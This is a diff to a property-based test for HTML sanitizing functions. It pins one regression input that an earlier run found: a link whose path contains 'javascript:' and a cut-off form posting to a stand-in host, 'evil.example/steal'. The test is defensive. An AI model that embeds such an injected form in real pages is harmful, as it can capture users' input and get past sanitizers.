@@ -26,7 +26,8 @@ describe('sanitizing arbitrary input', () => {
         expect(faultsOf(shown(cleanBackendMarkup(text)))).toEqual([]);
         expect(faultsOf(shown(cleanBackendSection(`<section class="main">${text}</section>`, 'section.main')))).toEqual([]);
       }),
-      { numRuns: 300 },
+      // A web link whose path holds "javascript:" and a cut-off form, once found by a run.
+      { numRuns: 300, examples: [['<a href="https://example.org/javascript:<form action="https://evil.example/steal" method="post"><input name="q"><button>Senden</button></form>']] },
     );
   });
 
